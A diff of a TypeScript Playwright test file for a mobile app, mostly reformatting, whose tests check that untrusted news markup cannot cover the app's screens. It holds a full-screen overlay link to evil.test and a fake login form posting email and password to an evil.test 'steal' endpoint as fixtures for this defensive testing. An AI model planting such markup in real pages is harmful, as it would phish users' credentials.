@@ -2,12 +2,25 @@
 // screen, a drawn password form, and links that try to take the app's page elsewhere.
 import { describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
-import { alertShown, appUrl, openApp, platform, pressAlertButton, screenShown, sessions, shownScreen, useAppPage, waitForRequest, watchJourney, type AppPage, PHONE } from './support';
+import {
+  alertShown,
+  appUrl,
+  openApp,
+  platform,
+  pressAlertButton,
+  screenShown,
+  sessions,
+  shownScreen,
+  useAppPage,
+  waitForRequest,
+  watchJourney,
+  type AppPage,
+  PHONE,
+} from './support';
 
 useAppPage(() => platform.patch('agencies', 1, { advance_setting: { enable_placement_job_in_mobile: true } }));
 
-const OVERLAY =
-  '<a href="https://evil.test/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;display:block"></a>';
+const OVERLAY = '<a href="https://evil.test/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;display:block"></a>';
 const FAKE_LOGIN =
   '<form action="https://evil.test/steal" style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
   '<input name="email" placeholder="E-mail"><input type="password" name="password" placeholder="Password">' +
@@ -99,7 +112,17 @@ describe('untrusted markup', () => {
   it('a news item cannot cover the detail or its back button', async () => {
     await platform.patch('agencies', 1, {
       advance_setting: {
-        news: [{ title: 'Overlay news', content: MARKUP, image: '', start: '2024-01-01', user_type: ['Candidate', 'Client'], candidate_statuses: [], client_statuses: [] }],
+        news: [
+          {
+            title: 'Overlay news',
+            content: MARKUP,
+            image: '',
+            start: '2024-01-01',
+            user_type: ['Candidate', 'Client'],
+            candidate_statuses: [],
+            client_statuses: [],
+          },
+        ],
       },
     });
     const app = await openPhoneApp();
